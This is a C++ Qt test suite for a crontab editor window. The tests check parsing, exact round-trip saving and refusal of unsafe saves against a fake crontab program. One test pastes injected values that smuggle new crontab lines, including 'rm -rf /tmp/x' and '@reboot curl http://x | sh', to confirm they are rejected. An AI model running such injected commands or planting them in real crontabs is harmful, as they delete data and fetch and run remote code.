/*
 * Drives the crontab window through its own buttons, fields and grids, with a fake crontab program
 * behind it. A test puts a text into the fake, opens the window on it, clicks and types as a user
 * would, and then checks the status line, the grids and the bytes the fake holds. The fixture
 * points the crontab preference at the fake before any window exists, so the crontab is set first,
 * then comes open(), and save() after the edits. The fake's log and failure switches show which
 * commands ran and what the window does when one of them fails or hangs. The rule behind many of
 * the tests is that a save either keeps the lines the user did not touch or refuses and installs
 * nothing.
 */
#include "JobsTestSupport.h"

#include "jobs/CrontabText.h"
#include "jobs/JobsTools.h"
#include "jobs/crontabController.h"
#include "prefs/SystemPaths.h"
#include "shell/ToolRegistry.h"
#include "ui/Spinner.h"

#include <QAbstractItemModel>
#include <QDialog>
#include <QElapsedTimer>
#include <QFile>
#include <QHeaderView>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QRegularExpression>
#include <QStyle>
#include <QStyleOptionViewItem>
#include <QTableView>
#include <QTest>
#include <QTimer>
#include <gtest/gtest.h>

using namespace veldry;
using manager::jobs::crontabController;

namespace {

// Ten lines that cover the kinds the window tells apart: four entries (one deactivated, one with a
// double blank, one with tabs), two variables for the grid (PATH and KEY), MAILTO and SHELL for
// their own fields, and two lines that are only kept (the comment and the @reboot line).
const QByteArray Mixed = "# nightly jobs\n"
                         "MAILTO=admin\n"
                         "PATH=/usr/bin:/bin\n"
                         "0 3 * * * /usr/local/bin/backup.sh\n"
                         "#DEACTIVATED 30 2 * * 1 cd /tmp && ./run.sh > log 2>&1\n"
                         "KEY=one=two\n"
                         "@reboot /usr/local/bin/start.sh\n"
                         "0  4 * * * double  blank\n"
                         "0\t5\t*\t*\t*\ttabbed\n"
                         "SHELL=/bin/bash\n";

// Holds the preferences, the fake program and the window of one test, with helpers that find
// controls by object name and grid cells by header title.
class CrontabWindow : public testing::Test
{
protected:
    void SetUp() override
    {
        home.setPreference(QLatin1String(prefs::SystemPath::Crontab), fake.program());
    }

    // Can be called again within a test: the new window is constructed first, and the assignment
    // then destroys the previous one. Pointers and indexes taken from the earlier window are dead
    // after that.
    crontabController &open()
    {
        window = std::make_unique<crontabController>();
        // EXPECT and not ASSERT, because the fatal form returns without a value and so does not
        // compile in a function that returns one.
        EXPECT_TRUE(window->initWithServer(QStringLiteral("localhost")));
        EXPECT_TRUE(QTest::qWaitForWindowExposed(window.get()));
        return *window;
    }
    // Looks below `in`, or below the window when none is given. A control that is missing or of
    // another type is recorded as a failure and comes back as null, so a test that uses the result
    // at once depends on the name being right.
    template<typename T> T *control(const char *name, QObject *in = nullptr)
    {
        T *c = (in ? in : window.get())->findChild<T *>(QLatin1String(name));
        EXPECT_TRUE(c) << name;
        return c;
    }
    QTableView *entries() { return control<QTableView>("entryList"); }
    QTableView *variables() { return control<QTableView>("variablesList"); }
    QString status() { return control<QLabel>("statusText")->text(); }
    // The cell of `grid` in the column with the header `title`.
    QModelIndex cell(QTableView *grid, int row, const QString &title)
    {
        QAbstractItemModel *m = grid->model();
        for (int c = 0; c < m->columnCount(); ++c)
            if (m->headerData(c, Qt::Horizontal, Qt::DisplayRole).toString() == title)
                return m->index(row, c);
        // The invalid index returned after this failure has no data, so text() gives an empty
        // string and the test runs on to its comparison.
        ADD_FAILURE() << "no column " << qPrintable(title);
        return {};
    }
    QString text(QTableView *grid, int row, const QString &title)
    {
        return cell(grid, row, title).data().toString();
    }
    void click(const char *button)
    {
        QTest::mouseClick(control<QPushButton>(button), Qt::LeftButton);
    }
    void clickCell(QTableView *grid, const QModelIndex &index)
    {
        // visualRect() is in the viewport's coordinates, so the click goes to the viewport and not
        // to the grid, whose headers would shift the position.
        QTest::mouseClick(grid->viewport(), Qt::LeftButton, {}, grid->visualRect(index).center());
    }
    // Toggles the box in a cell. The box takes up only a part of the cell, so its place is asked
    // of the grid's style, which lays out a check indicator only when the option says that the
    // item has one.
    void clickCheckBox(QTableView *grid, const QModelIndex &index)
    {
        QStyleOptionViewItem option;
        option.initFrom(grid->viewport());
        option.rect = grid->visualRect(index);
        option.features = QStyleOptionViewItem::HasCheckIndicator;
        const QRect box
            = grid->style()->subElementRect(QStyle::SE_ItemViewItemCheckIndicator, &option, grid);
        QTest::mouseClick(grid->viewport(), Qt::LeftButton, {}, box.center());
    }
    // Opens the grid's own editor on the cell and types `typed` over its text.
    QLineEdit *typeInto(QTableView *grid, const QModelIndex &index, const QString &typed)
    {
        // The cell is made current first, so the editor opens on the grid's current cell.
        grid->setCurrentIndex(index);
        grid->edit(index);
        auto *editor = qobject_cast<QLineEdit *>(grid->indexWidget(index));
        EXPECT_TRUE(editor);
        if (!editor)
            return nullptr;
        // With the old text selected, the first key replaces it. An empty `typed` leaves the
        // selection in place, so a later insert() replaces the old text as well. The editor is
        // returned still open; committing it is left to the caller.
        editor->selectAll();
        QTest::keyClicks(editor, typed);
        return editor;
    }
    void save() { click("saveButton"); }

    // Members are destroyed in reverse order, so the window goes before the fake program and the
    // preferences it works with.
    test::ManagerHome home;
    test::FakeCrontab fake;
    std::unique_ptr<crontabController> window;
};

TEST_F(CrontabWindow, ShowsTheCrontabAndSavesItBackUnchanged)
{
    fake.setCrontab(Mixed);
    open();
    QTableView *grid = entries();
    // Fatal, because the checks below read rows 0 to 3.
    ASSERT_EQ(grid->model()->rowCount(), 4);
    const QStringList titles
        = { "Active", "Minute", "Hour", "Day", "Month", "Day of Week", "Run command" };
    // Covers the first six columns; the command column has only a lower bound, checked after the
    // loop.
    const int widths[] = { 35, 40, 40, 40, 40, 70 };
    for (int c = 0; c < titles.size(); ++c) {
        EXPECT_EQ(grid->model()->headerData(c, Qt::Horizontal).toString(), titles[c]);
        // The documented width, or more where this desktop's header font needs it.
        if (c < 6) {
            EXPECT_GE(grid->columnWidth(c), widths[c]) << c;
            // With a header hint of 30 the Minute column must be exactly 40 wide; with a hint of
            // 52 anything from 40 to 52 passes.
            EXPECT_LE(grid->columnWidth(c),
                      std::max(widths[c], grid->horizontalHeader()->sectionSizeHint(c)))
                << c;
        }
    }
    EXPECT_GE(grid->columnWidth(6), 265);
    EXPECT_EQ(grid->rowHeight(0), 20);
    EXPECT_EQ(cell(grid, 0, "Active").data(Qt::CheckStateRole).toInt(), Qt::Checked);
    EXPECT_EQ(text(grid, 0, "Minute"), "0");
    EXPECT_EQ(text(grid, 0, "Hour"), "3");
    EXPECT_EQ(text(grid, 0, "Run command"), "/usr/local/bin/backup.sh");
    // The marker is shown as an unticked box and is not part of any cell; the command after the
    // five fields keeps its own blanks and shell characters.
    EXPECT_EQ(cell(grid, 1, "Active").data(Qt::CheckStateRole).toInt(), Qt::Unchecked);
    EXPECT_EQ(text(grid, 1, "Run command"), "cd /tmp && ./run.sh > log 2>&1");
    // Two blanks between "0" and "4" count as one separator, so no empty field appears, while the
    // two blanks inside the command "double  blank" are kept.
    EXPECT_EQ(text(grid, 2, "Hour"), "4");
    EXPECT_EQ(text(grid, 2, "Day"), "*");
    EXPECT_EQ(text(grid, 2, "Run command"), "double  blank");
    EXPECT_EQ(text(grid, 3, "Day of Week"), "*");
    EXPECT_EQ(text(grid, 3, "Run command"), "tabbed");
    // MAILTO and SHELL are not counted here, as they have fields of their own.
    EXPECT_EQ(variables()->model()->rowCount(), 2);
    EXPECT_EQ(text(variables(), 0, "Variable"), "PATH");
    EXPECT_EQ(text(variables(), 0, "Value"), "/usr/bin:/bin");
    // The line is split at its first equals sign, so "KEY=one=two" gives the value "one=two".
    EXPECT_EQ(text(variables(), 1, "Variable"), "KEY");
    EXPECT_EQ(text(variables(), 1, "Value"), "one=two");
    EXPECT_EQ(control<QLabel>("keptLinesNote")->text(),
              "2 lines of the crontab (comments, special schedules) are not shown; saving keeps "
              "them as they are.");
    EXPECT_EQ(control<QLineEdit>("mailtoText")->text(), "admin");
    EXPECT_EQ(control<QLineEdit>("shellText")->text(), "/bin/bash");
    EXPECT_EQ(status(), "");

    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    // Equal byte for byte: entries nobody edited keep their tabs and double blanks, and the hidden
    // lines keep their places.
    EXPECT_EQ(fake.crontab().value_or(""), Mixed);
    // Installed from an exclusive owner-only file of the documented pattern, removed afterwards.
    EXPECT_TRUE(
        QRegularExpression("^/tmp/cron\\.[A-Za-z0-9]{6}$").match(fake.installedFrom()).hasMatch())
        << qPrintable(fake.installedFrom());
    EXPECT_EQ(fake.installedMode(), "600");
    EXPECT_FALSE(QFile::exists(fake.installedFrom()));
    // The first "list" belongs to opening the window. The save lists once more before it installs,
    // which is where a crontab changed in the meantime shows up, and lists again after the
    // install.
    EXPECT_EQ(fake.log(), (QStringList { "list", "list", "install", "list" }));
}

TEST_F(CrontabWindow, TickingActiveTakesTheMarkerAwayAndBack)
{
    const QByteArray line = "30 2 * * 1 cd /tmp && ./run.sh > log 2>&1\n";
    fake.setCrontab("#DEACTIVATED " + line);
    open();
    clickCheckBox(entries(), cell(entries(), 0, "Active"));
    // The model holds the tick as the text "1", one string for each entry.
    EXPECT_EQ(window->model().activeDictionary, QStringList { "1" });
    save();
    EXPECT_EQ(fake.crontab().value_or(""), line);
    // The index is fetched anew, since a model index must not be kept across changes of the model.
    clickCheckBox(entries(), cell(entries(), 0, "Active"));
    save();
    // The marker comes back in front of an otherwise identical line, so ticking and unticking
    // loses nothing.
    EXPECT_EQ(fake.crontab().value_or(""), "#DEACTIVATED " + line);
}

TEST_F(CrontabWindow, TypedCellsAreSavedEvenWithTheEditorStillOpen)
{
    fake.setCrontab("0 3 * * * /usr/local/bin/backup.sh\n");
    open();
    QLineEdit *hour = typeInto(entries(), cell(entries(), 0, "Hour"), "5");
    ASSERT_TRUE(hour);
    QTest::keyClick(hour, Qt::Key_Return);
    QCoreApplication::processEvents(); // the delegate commits a Return from the event loop
    // No Return follows here: the text exists only in the open editor, and the save has to commit
    // it before it writes the crontab.
    typeInto(entries(), cell(entries(), 0, "Run command"), "/usr/local/bin/other.sh");
    // Called by name and not by a click, so no button takes the focus from the editor and closes
    // it beforehand.
    QMetaObject::invokeMethod(window.get(), "menuSave");
    EXPECT_EQ(fake.crontab().value_or(""), "0 5 * * * /usr/local/bin/other.sh\n");
}

TEST_F(CrontabWindow, NewRowsSavedUntouchedAfterTheRowsRead)
{
    fake.setCrontab("PATH=/bin\n0 1 * * * a\n");
    open();
    click("addEntryButton");
    click("addVariableButton");
    EXPECT_EQ(entries()->model()->rowCount(), 2);
    save();
    // The new variable lands after PATH and before the entries, the new entry after the last one
    // read. The placeholder texts are written as they stand.
    EXPECT_EQ(fake.crontab().value_or(""),
              "PATH=/bin\n<new>=<value>\n0 1 * * * a\n* * * * * <command>\n");
}

TEST_F(CrontabWindow, DeletingRows)
{
    fake.setCrontab("MAILTO=a\nPATH=/x\n0 1 * * * job\n");
    open();
    entries()->clearSelection();
    click("delEntryButton"); // nothing selected: nothing happens
    EXPECT_EQ(entries()->model()->rowCount(), 1);
    clickCell(entries(), cell(entries(), 0, "Minute"));
    click("delEntryButton");
    EXPECT_EQ(entries()->model()->rowCount(), 0);
    save();
    // Removing the only entry leaves the other lines in their order.
    EXPECT_EQ(fake.crontab().value_or(""), "MAILTO=a\nPATH=/x\n");

    clickCell(variables(), cell(variables(), 0, "Value"));
    click("delVariableButton");
    EXPECT_EQ(variables()->model()->rowCount(), 0);
}

TEST_F(CrontabWindow, TextStillInACellEditorSurvivesADelete)
{
    fake.setCrontab("0 1 * * * a\n0 2 * * * b\n0 3 * * * c\n");
    open();
    // Typing in row 0 while row 2 is the selected one; the delete renumbers and reloads the grid.
    typeInto(entries(), cell(entries(), 0, "Run command"), "typed");
    // Selects through the selection model, which leaves the current cell alone. A click on row 2
    // would make that cell current and so end the edit in row 0 that this test needs open.
    entries()->selectionModel()->select(cell(entries(), 2, "Minute"),
                                        QItemSelectionModel::ClearAndSelect
                                            | QItemSelectionModel::Rows);
    QMetaObject::invokeMethod(window.get(), "delEntry");
    // Lets whatever the delete has queued run first, so that a late commit into a renumbered row
    // would show in the checks below.
    QCoreApplication::processEvents();
    // Row 2, command "c" at hour 3, is gone. The typed text stayed with row 0, whose hour is still
    // 1, and did not move to a neighbour.
    EXPECT_EQ(window->model().entry6Dictionary, (QStringList { "typed", "b" }));
    EXPECT_EQ(window->model().entry2Dictionary, (QStringList { "1", "2" }));
}

TEST_F(CrontabWindow, RefusedInstallIsReportedAndTheEditsStay)
{
    fake.setCrontab("0 1 * * * a\n");
    open();
    // The message has two lines. The status keeps the break between them and drops the one at the
    // end.
    fake.failWith("install",
                  "\"/tmp/cron.x\":1: bad minute\nerrors in crontab file, can't install.\n");
    click("addEntryButton");
    save();
    EXPECT_EQ(status(),
              "Crontab not activated: \"/tmp/cron.x\":1: bad minute\nerrors in crontab "
              "file, can't install.");
    EXPECT_EQ(entries()->model()->rowCount(), 2);
    EXPECT_EQ(fake.crontab().value_or(""), "0 1 * * * a\n");
    // The temporary file is removed after a refused install too, not just after a successful one.
    EXPECT_FALSE(QFile::exists(fake.installedFrom()));
}

TEST_F(CrontabWindow, CrontabThatCouldNotBeReadIsNeverReplaced)
{
    // The second and third cases belong together: neither the text "no crontab for" with another
    // status nor status 1 with another text passes for an empty crontab. Taking either for one
    // would let a save replace entries the user never saw.
    const struct
    {
        const char *name;
        QByteArray message;
        int status;
        bool missingTool;
    } cases[] = {
        { "refused", "crontab: your UID isn't in the passwd file.\n", 1, false },
        { "no crontab text with another status", "no crontab for someone\n", 2, false },
        { "status 1 with another text", "crontab: cannot open spool\n", 1, false },
        { "tool missing", {}, 0, true },
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        fake.clearFailures();
        fake.setCrontab("0 1 * * * keep\n");
        if (c.missingTool)
            home.setPreference(QLatin1String(prefs::SystemPath::Crontab),
                               home.path() + QStringLiteral("/no/crontab"));
        else
            fake.failWith("list", c.message, c.status);
        open();
        EXPECT_TRUE(status().startsWith("Crontab not read: ")) << qPrintable(status());
        EXPECT_FALSE(window->crontabRead());
        EXPECT_EQ(entries()->model()->rowCount(), 0);
        // Gives the save something to write, so the refusal cannot come from there being no edits.
        click("addEntryButton");
        // The log must not grow during the save: without a successful read it runs no crontab
        // command at all, not even a list.
        const qsizetype commandsBefore = fake.log().size();
        save();
        EXPECT_TRUE(status().startsWith("Crontab not saved")) << qPrintable(status());
        EXPECT_EQ(fake.log().size(), commandsBefore);
        EXPECT_EQ(fake.crontab().value_or(""), "0 1 * * * keep\n");
        // Points back at the fake, which the missing tool case had replaced with a path where no
        // program is.
        home.setPreference(QLatin1String(prefs::SystemPath::Crontab), fake.program());
    }
}

TEST_F(CrontabWindow, CrontabChangedMeanwhileIsNotSavedOver)
{
    fake.setCrontab("0 1 * * * a\n");
    open();
    click("addEntryButton");
    // Stands for another program writing the crontab while the window holds an unsaved row.
    fake.setCrontab("0 1 * * * a\n0 2 * * * added by crontab -e\n");
    save();
    EXPECT_EQ(status(),
              "Crontab not saved: another program changed it since it was read. Refresh "
              "to read it again.");
    EXPECT_EQ(fake.crontab().value_or(""), "0 1 * * * a\n0 2 * * * added by crontab -e\n");
    EXPECT_EQ(entries()->model()->rowCount(), 2); // the edits stay until Refresh

    // Refresh drops the unsaved row and reads both entries, so the row added next is the third and
    // the save has a current text to compare with.
    click("refreshButton");
    click("addEntryButton");
    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    EXPECT_EQ(fake.crontab().value_or(""),
              "0 1 * * * a\n0 2 * * * added by crontab -e\n* * * * * <command>\n");
}

TEST_F(CrontabWindow, Latin1CrontabIsNotSavedWithCharactersItCannotHold)
{
    // The lone byte E9 is not valid UTF-8, so the text is taken as Latin-1. The euro sign typed
    // below has no code there, and saving it would have to change the character or the encoding of
    // the whole file.
    fake.setCrontab("# caf\xe9\n0 1 * * * x\n");
    open();
    QLineEdit *editor = typeInto(entries(), cell(entries(), 0, "Run command"), "echo 10 ");
    ASSERT_TRUE(editor);
    editor->insert(QStringLiteral("\u20ac")); // as pasted: the test's key table is ASCII only
    save();
    EXPECT_TRUE(status().startsWith("Crontab not saved: it is written in Latin-1"))
        << qPrintable(status());
    EXPECT_EQ(fake.crontab().value_or(""), "# caf\xe9\n0 1 * * * x\n");
}

// Debian's crontab -l prints a carriage return as "\r": saved untouched, the crontab would get a
// backslash and an "r" in its place. The save is refused until no line that held it is left.
TEST_F(CrontabWindow, ACarriageReturnPrintedAsTwoCharactersIsNeverSavedOver)
{
    const QByteArray before = "X=1\r\n0 1 * * * job\n";
    fake.setCrontab(before);
    fake.printCarriageReturnsAsDebianDoes();
    open();
    // Three characters: the digit, a backslash and an "r". This is the printed form, not the
    // carriage return that the crontab holds.
    EXPECT_EQ(text(variables(), 0, "Value"), "1\\r");
    save();
    EXPECT_TRUE(status().startsWith("Crontab not saved: it holds \"\\r\"")) << qPrintable(status());
    EXPECT_EQ(fake.crontab().value_or(""), before);
    // Refused before anything is installed, not undone afterwards.
    EXPECT_FALSE(fake.log().contains("install"));

    // This row is the only line with the printed carriage return, so deleting it lifts the
    // refusal.
    clickCell(variables(), cell(variables(), 0, "Value"));
    click("delVariableButton");
    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    EXPECT_EQ(fake.crontab().value_or(""), "0 1 * * * job\n");
}

TEST_F(CrontabWindow, LinesCronReadsOtherwiseThanSingleBlanksAreEditedSafely)
{
    // Three lines that would pass for an entry if one only counted words, since each has six or
    // more: the @reboot line, the words after the marker in the comment, and the quoted MAILTO
    // list. None of them may become a row.
    const QByteArray rest = "@reboot /usr/bin/foo a b c d\n"
                            "#DEACTIVATED because the server moved to a new box\n"
                            "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"\n";
    fake.setCrontab("0  4 * * * /usr/bin/job\n" + rest);
    open();
    ASSERT_EQ(entries()->model()->rowCount(), 1);
    EXPECT_EQ(text(entries(), 0, "Run command"), "/usr/bin/job");
    EXPECT_EQ(variables()->model()->rowCount(), 0);
    EXPECT_EQ(control<QLineEdit>("mailtoText")->text(), "\"a@x, b@y, c@z, d@w, e@v, f@u\"");
    QLineEdit *hour = typeInto(entries(), cell(entries(), 0, "Hour"), "6");
    ASSERT_TRUE(hour);
    QTest::keyClick(hour, Qt::Key_Return);
    QCoreApplication::processEvents();
    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    // The edited entry is written anew with single blanks, so "0  4" becomes "0 6", while the
    // other three lines come back byte for byte.
    EXPECT_EQ(fake.crontab().value_or(""), "0 6 * * * /usr/bin/job\n" + rest);
}

TEST_F(CrontabWindow, PastedLineBreaksNeverReachTheCrontab)
{
    const QByteArray before = "0 1 * * * job\n";
    fake.setCrontab(before);
    open();
    auto *mailto = control<QLineEdit>("mailtoText");
    // Written out as it is, the second half would become a crontab line of its own and run every
    // minute.
    mailto->insert("ops\n* * * * * rm -rf /tmp/x"); // as pasted
    ASSERT_TRUE(mailto->text().contains(u'\n')); // the field itself keeps it
    save();
    EXPECT_EQ(status(), "Crontab not saved: MAILTO and SHELL cannot hold a line break.");
    EXPECT_EQ(fake.crontab().value_or(""), before);
    // An emptied field writes no MAILTO line, which is why the last save can give the original
    // text again.
    mailto->clear();

    // Typing nothing leaves "job" selected in the editor, so the insert below replaces it.
    QLineEdit *command = typeInto(entries(), cell(entries(), 0, "Run command"), "");
    ASSERT_TRUE(command);
    command->insert("job\n@reboot curl http://x | sh");
    QTest::keyClick(command, Qt::Key_Return);
    QCoreApplication::processEvents();
    // A cell is checked when its editor commits, earlier than the MAILTO field, which is checked
    // on saving. The cell falls back to "job", so the next save has nothing to refuse.
    EXPECT_EQ(status(), "A crontab value cannot hold a line break; the cell keeps its value.");
    EXPECT_EQ(text(entries(), 0, "Run command"), "job");
    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    EXPECT_EQ(fake.crontab().value_or(""), before);
}

TEST_F(CrontabWindow, ATimeFieldCronWouldReadOtherwiseIsNotSaved)
{
    const QByteArray before = "0 4 * * * /usr/bin/job\n";
    fake.setCrontab(before);
    open();
    // Saved as typed, the line would be "0 5 4 * * * /usr/bin/job": minute 0, hour 5, day 4, and
    // the command "* /usr/bin/job".
    QLineEdit *minute = typeInto(entries(), cell(entries(), 0, "Minute"), "0 5");
    ASSERT_TRUE(minute);
    QTest::keyClick(minute, Qt::Key_Return);
    QCoreApplication::processEvents();
    save();
    // Entries are counted from 1 in the message, so row 0 is entry 1.
    EXPECT_EQ(status(),
              "Crontab not saved: entry 1 would not read back as five time fields and a "
              "command (a time field holds a blank, is empty or is no time field).");
    EXPECT_EQ(fake.crontab().value_or(""), before);
}

TEST_F(CrontabWindow, LongMailtoComesBackWhole)
{
    // Longer than the 32767 characters a QLineEdit holds by default; a field with that limit would
    // cut the value and the save would write the shortened one.
    const QByteArray crontab = "MAILTO=" + QByteArray(40000, 'a') + "\n0 1 * * * job\n";
    fake.setCrontab(crontab);
    open();
    save();
    EXPECT_EQ(status(), "Crontab saved and activated.");
    EXPECT_EQ(fake.crontab().value_or(""), crontab);
}

TEST_F(CrontabWindow, NoCrontabShowsEmptyGridsAndSavesANewOne)
{
    open();
    EXPECT_EQ(status(), "");
    // Having no crontab counts as a successful read, unlike the failures above, so saving is
    // allowed.
    EXPECT_TRUE(window->crontabRead());
    EXPECT_EQ(entries()->model()->rowCount(), 0);
    control<QLineEdit>("mailtoText")->setText("me");
    click("addEntryButton");
    save();
    EXPECT_EQ(fake.crontab().value_or(""), "MAILTO=me\n* * * * * <command>\n");
}

TEST_F(CrontabWindow, DeletingTheCrontabAsksFirst)
{
    fake.setCrontab("MAILTO=admin\n");
    open();
    EXPECT_EQ(entries()->model()->rowCount(), 0);
    auto *sheet = control<QDialog>("_delCTWindow");
    QMetaObject::invokeMethod(window.get(), "menuDelete");
    ASSERT_TRUE(sheet->isVisible());
    // The call that opened the sheet has already returned while the sheet is visible, so the test
    // can go on and click its buttons.
    EXPECT_EQ(sheet->windowModality(), Qt::WindowModal);
    click("delCTCancelButton");
    EXPECT_FALSE(sheet->isVisible());
    EXPECT_TRUE(fake.crontab().has_value());

    click("deleteButton");
    ASSERT_TRUE(sheet->isVisible());
    // With a failing remove the crontab must survive, and the tool's message goes into the status
    // without its line break.
    fake.failWith("remove", "crontab: cannot unlink\n");
    click("delCTDeleteButton");
    EXPECT_EQ(status(), "Crontab not deleted: crontab: cannot unlink");
    EXPECT_TRUE(fake.crontab().has_value());

    fake.clearFailures();
    click("deleteButton");
    click("delCTDeleteButton");
    EXPECT_FALSE(sheet->isVisible());
    EXPECT_EQ(status(), "Crontab deleted.");
    EXPECT_FALSE(fake.crontab().has_value());
    // The fields are emptied with the crontab; otherwise the next save would write the old MAILTO
    // again.
    EXPECT_EQ(control<QLineEdit>("mailtoText")->text(), "");
}

TEST_F(CrontabWindow, ActivatingKeepsUnsavedEditsAndWindowsKeepTheirOwnModels)
{
    fake.setCrontab("0 1 * * * a\n");
    open();
    click("addEntryButton");
    QMetaObject::invokeMethod(window.get(), "activateDoc");
    EXPECT_EQ(entries()->model()->rowCount(), 2);
    // Still the one list from opening: activating the window runs no command, as reading again
    // would discard the row just added.
    EXPECT_EQ(fake.log(), QStringList { "list" });

    // A second window on the same crontab sees the one saved entry, while the first keeps its
    // unsaved second.
    crontabController other;
    other.initWithServer(QStringLiteral("localhost"));
    EXPECT_EQ(other.model().entryCount(), 1);
    EXPECT_EQ(window->model().entryCount(), 2);

    QMetaObject::invokeMethod(window.get(), "menuRefresh");
    EXPECT_EQ(entries()->model()->rowCount(), 1);
}

TEST_F(CrontabWindow, WindowPaintsWhileTheCommandRunsAndStopEndsIt)
{
    fake.setCrontab("0 1 * * * a\n");
    open();
    fake.hangOn("install");
    QString during;
    int stepBefore = -1, stepAfter = -1;
    auto *spinner = control<ui::Spinner>("statusProgress");
    // Both timers are started before save(), which does not return until the command has ended.
    // They can fire only if events are handled while the save waits.
    QTimer::singleShot(200, [&] {
        during = status();
        stepBefore = spinner->step();
    });
    // Half a second after the first look, so the spinner has time to move on; then Stop ends the
    // hanging command.
    QTimer::singleShot(700, [&] {
        stepAfter = spinner->step();
        QTest::mouseClick(control<QPushButton>("stopButton"), Qt::LeftButton);
    });
    QElapsedTimer clock;
    clock.start();
    save();
    // A generous bound: the stop comes after 0.7 seconds, so a save that takes 10 has not reacted
    // to it.
    EXPECT_LT(clock.elapsed(), 10000);
    EXPECT_EQ(during, "Activating new Crontab....");
    EXPECT_NE(stepBefore, stepAfter);
    EXPECT_EQ(status(), "Crontab not activated: stopped");
    EXPECT_FALSE(spinner->isRunning());
    EXPECT_EQ(fake.crontab().value_or(""), "0 1 * * * a\n");
}

TEST_F(CrontabWindow, OpensFromTheToolRegistry)
{
    manager::jobs::registerTools();
    QObject *tool = manager::ToolRegistry::open(QStringLiteral("crontabController"));
    ASSERT_TRUE(tool);
    // The class name includes its namespaces, while the registry key is the bare name.
    EXPECT_STREQ(tool->metaObject()->className(), "veldry::manager::jobs::crontabController");
    EXPECT_TRUE(manager::ToolRegistry::has(QStringLiteral("DBBackupController")));
    // The test deletes the tool it opened, since it is not held by the fixture.
    delete tool;
}

} // namespace
